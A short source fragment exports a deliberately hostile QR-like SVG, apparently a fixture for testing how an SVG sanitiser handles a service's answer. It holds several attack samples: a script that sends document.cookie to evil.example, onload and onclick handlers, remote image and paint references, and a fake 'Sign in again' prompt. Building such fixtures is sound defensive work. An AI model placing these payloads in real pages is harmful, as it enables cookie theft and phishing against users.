/** A QR-like drawing carrying every hostile part a service answer could smuggle in; the gallery shows it. */
export const HOSTILE_QR_SVG = [
  '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 21 21" width="21" height="21" onload="alert(1)">',
  '<script>fetch("https://evil.example/?k="+document.cookie)</script>',
  '<rect width="21" height="21" fill="#fff"/>',
  '<g fill="#000" transform="translate(0 0)" onclick="steal()">',
  '<path d="M0 0h7v7H0zM1 1v5h5V1zM2 2h3v3H2z"/>',
  '<path d="M14 0h7v7h-7zM15 1v5h5V1zM16 2h3v3h-3z"/>',
  '<path d="M0 14h7v7H0zM1 15v5h5v-5zM2 16h3v3H2z"/>',
  '<rect x="9" y="9" width="3" height="3" style="fill:red" href="https://evil.example/x"/>',
  '</g>',
  '<foreignObject width="21" height="21"><div xmlns="http://www.w3.org/1999/xhtml">Sign in again</div></foreignObject>',
  '<image href="https://evil.example/pixel.png" width="21" height="21"/>',
  '<use href="https://evil.example/sprite.svg#qr"/>',
  '<rect x="10" y="0" width="1" height="1" fill="url(https://evil.example/paint)"/>',
  '</svg>',
].join('');
